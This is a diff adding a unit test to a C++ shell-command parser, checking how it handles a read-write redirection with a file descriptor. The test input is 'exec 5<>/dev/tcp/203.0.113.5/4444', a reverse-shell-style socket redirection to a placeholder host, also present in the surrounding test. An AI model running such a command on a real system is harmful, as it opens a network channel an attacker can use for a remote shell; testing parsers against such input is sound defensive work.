@@ -109,6 +109,13 @@ TEST(CommandWalk, PipesAndRedirections) {
   ASSERT_FALSE(shell.commands[0].command.redirects.empty());
   EXPECT_EQ(shell.commands[0].command.redirects[0].op, RedirectOp::Write);
   EXPECT_EQ(shell.commands[0].command.redirects[0].target.value, "/dev/tcp/203.0.113.5/4444");
+  // `<>` is not in the grammar: "<", an error node ">", then the file.
+  const LineCommands both = walk("exec 5<>/dev/tcp/203.0.113.5/4444");
+  ASSERT_EQ(both.commands.size(), 1u);
+  ASSERT_EQ(both.commands[0].command.redirects.size(), 1u);
+  EXPECT_EQ(both.commands[0].command.redirects[0].op, RedirectOp::ReadWrite);
+  EXPECT_EQ(both.commands[0].command.redirects[0].fd, 5u);
+  EXPECT_EQ(both.commands[0].command.redirects[0].target.value, "/dev/tcp/203.0.113.5/4444");
 }
 
 TEST(CommandWalk, HeredocsAndHereStrings) {
